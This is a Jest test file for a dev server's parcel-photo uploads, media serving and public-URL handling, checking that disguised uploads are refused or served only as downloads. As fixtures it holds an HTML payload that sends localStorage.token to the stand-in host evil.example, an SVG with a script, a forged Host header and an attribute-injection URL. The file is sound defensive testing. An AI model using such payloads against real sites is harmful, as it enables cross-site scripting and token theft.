/** @jest-environment node */
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import { optionsFromEnv } from '../config';
import { cachedPictures, mediaFile, PICTURE_CACHE_LIMIT } from '../media';
import { encodePng } from '../png';
import { request, TestServer } from '../testkit';
import { UploadStore } from '../upload_store';

let server: TestServer;
let token: string;

beforeAll(async () => {
  server = await TestServer.start();
  token = await server.signIn('512350000');
});
afterAll(() => server.close());

/**
 * A complete 2 by 2 picture; the callback returns the same colour for each pixel.
 */
const PNG = encodePng(2, 2, () => [200, 10, 10]);
/**
 * Only the opening bytes of a JPEG, with no image data behind them, so the upload can be accepted
 * only if the format is told from its start and not by decoding the whole picture.
 */
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0, 1]);
const HTML = Buffer.from(
  '<!doctype html><script>fetch("//evil.example/?"+localStorage.token)</script>',
);
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>');

const sendParcel = (file: [string, Buffer, string]) => server.sendParcel(token, [file]);

describe('parcel photos', () => {
  // The first three cases pair content that is not an accepted picture with various names and
  // types. The last keeps four of the eight bytes of the PNG signature, so a partial match must
  // not be enough.
  it.each([
    ['a page that calls itself a picture', 'photo.png', HTML, 'image/png'],
    ['a page sent as a page', 'photo.html', HTML, 'text/html'],
    ['a drawing with a script', 'photo.svg', SVG, 'image/svg+xml'],
    ['a truncated PNG signature', 'photo.png', PNG.subarray(0, 4), 'image/png'],
  ])('refuse %s with 422 and keep no parcel', async (_, filename, bytes, type) => {
    // The total spans all pages, so reading page 1 is enough to notice an added parcel.
    const count = async () =>
      (await server.api('GET', 'orders/all-orders?page=1', { token })).body.data.total;
    const before = await count();
    const reply = await sendParcel([filename, bytes, type]);
    expect(reply.status).toBe(422);
    // The key is passed as an array because it contains a dot; as a plain string, "images.0" would
    // be read as a path to item 0 of "images".
    expect(reply.body.errors).toHaveProperty(['images.0']);
    expect(await count()).toBe(before);
  });

  it.each([
    ['a PNG', PNG, 'image/png'],
    ['a JPEG', JPEG, 'image/jpeg'],
  ])('are served back as %s whatever name and type they came with', async (_, bytes, type) => {
    // Both pictures claim to be HTML by name and by type, so the right type in the reply can only
    // come from their bytes.
    const reply = await sendParcel(['photo.html', bytes, 'text/html']);
    expect(reply.body.status).toBe(true);
    // The address in the reply is fetched exactly as given, which also proves that it can be
    // reached.
    const image = await request(reply.body.data.images[0]);
    expect(image.status).toBe(200);
    expect(image.headers['content-type']).toBe(type);
    // "nosniff" keeps a browser to the declared type. No "Content-Disposition" means the picture
    // can be shown in place and not only downloaded.
    expect(image.headers['x-content-type-options']).toBe('nosniff');
    expect(image.headers['content-disposition']).toBeUndefined();
    expect(image.bytes.equals(bytes)).toBe(true);
  });

  it.each([
    ['an MP4', Buffer.from('\0\0\0\x18ftypmp42\0\0\0\0', 'latin1')],
    ['a WebM', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81])],
  ])('keep %s video, handed back only as a download', async (_, bytes) => {
    const reply = await sendParcel(['clip.mp4', bytes, 'application/octet-stream']);
    expect(reply.body.status).toBe(true);
    const video = await request(reply.body.data.images[0]);
    expect(video.headers['content-type']).toBe('application/octet-stream');
    expect(video.headers['content-disposition']).toBe('attachment');
    expect(video.bytes.equals(bytes)).toBe(true);
  });

  it('that are no picture are only ever handed out as downloads', async () => {
    const dir = mkdtempSync(path.join(tmpdir(), 'uploads-'));
    try {
      const uploads = new UploadStore(dir, 1024 * 1024);
      await uploads.save('uploads/1-1-page.html', HTML);
      const file = (await mediaFile(uploads, 'uploads/1-1-page.html'))!;
      expect(file.type).toBe('application/octet-stream');
      expect(file.headers['Content-Disposition']).toBe('attachment');
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe('media addresses', () => {
  it('with a malformed escape get 400 and nothing in the error log', async () => {
    const errors = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    try {
      // "%E0%A4%A" ends in an incomplete escape, on which decodeURIComponent throws. The caller
      // must get a 400 without a stack trace in the text.
      const reply = await server.fetch('/media/logo/%E0%A4%A.png');
      expect(reply.status).toBe(400);
      expect(reply.text).not.toMatch(/\bat \w|Error/);
      expect(errors).not.toHaveBeenCalled();
    } finally {
      // Restored even when an expectation fails, or later tests would run with a silenced console.
      errors.mockRestore();
    }
  });

  it('keep at most a bounded number of generated pictures', async () => {
    // Each name is different, so the loop asks for 20 more pictures than the cache may hold.
    for (let i = 0; i < PICTURE_CACHE_LIMIT + 20; i++) {
      const reply = await server.fetch(`/media/pay/m${i}.png`);
      expect(reply.headers['content-type']).toBe('image/png');
    }
    expect(cachedPictures()).toBeLessThanOrEqual(PICTURE_CACHE_LIMIT);
    // The first name asked for is the likeliest to have been dropped, and it must still be
    // answered, with the same bytes each time.
    const again = await server.fetch('/media/pay/m0.png');
    expect(again.bytes.equals((await server.fetch('/media/pay/m0.png')).bytes)).toBe(true);
  });
});

describe('the addresses the server hands out', () => {
  const foreign = { Host: 'evil.example:8088' };

  it('lie on the configured address, whatever "Host" the request named', async () => {
    const app = await server.api('GET', 'app', { headers: foreign });
    // The request names another host, yet the address must start with the server's own URL. The
    // payment link below is held to the same rule.
    expect(app.body.data.image).toBe(`${server.url}/media/brand/logo.png`);
    const topUp = await server.api('POST', 'wallet/recharge-wallet', {
      token,
      headers: foreign,
      body: { amount: '50' },
    });
    expect(topUp.body.data.startsWith(`${server.url}/payment-gateway/pay?`)).toBe(true);
  });

  it('follow the public address when one is set', async () => {
    const emulator = await TestServer.start({ publicUrl: 'http://10.0.2.2:8088' });
    try {
      const app = await emulator.api('GET', 'app', { headers: foreign });
      expect(app.body.data.image).toBe('http://10.0.2.2:8088/media/brand/logo.png');
    } finally {
      await emulator.close();
    }
  });

  // The value is reduced to its origin: a trailing slash goes, and scheme and host turn to lower
  // case, so paths can be appended directly.
  it.each([
    ['http://10.0.2.2:8088', 'http://10.0.2.2:8088'],
    ['https://dev.example.com/', 'https://dev.example.com'],
    ['HTTP://LAN-BOX:8088', 'http://lan-box:8088'],
  ])('take DEVSERVER_PUBLIC_URL=%s as %s', (value, origin) => {
    expect(optionsFromEnv({ NODE_ENV: 'test', DEVSERVER_PUBLIC_URL: value }).publicUrl).toBe(
      origin,
    );
  });

  // Refused in turn: another scheme, a user name, a path, a query, no scheme at all, and a quote
  // mark in the host.
  it.each([
    'ftp://10.0.2.2',
    'http://user@10.0.2.2',
    'http://10.0.2.2:8088/app',
    'http://10.0.2.2:8088?x=1',
    '10.0.2.2:8088',
    'http://"onmouseover=x',
  ])('refuse DEVSERVER_PUBLIC_URL=%s', (value) => {
    // The call is wrapped in a function so that "expect" can catch what it throws. The message
    // must name the variable, which tells the user what to correct.
    expect(() => optionsFromEnv({ NODE_ENV: 'test', DEVSERVER_PUBLIC_URL: value })).toThrow(
      /DEVSERVER_PUBLIC_URL/,
    );
  });
});
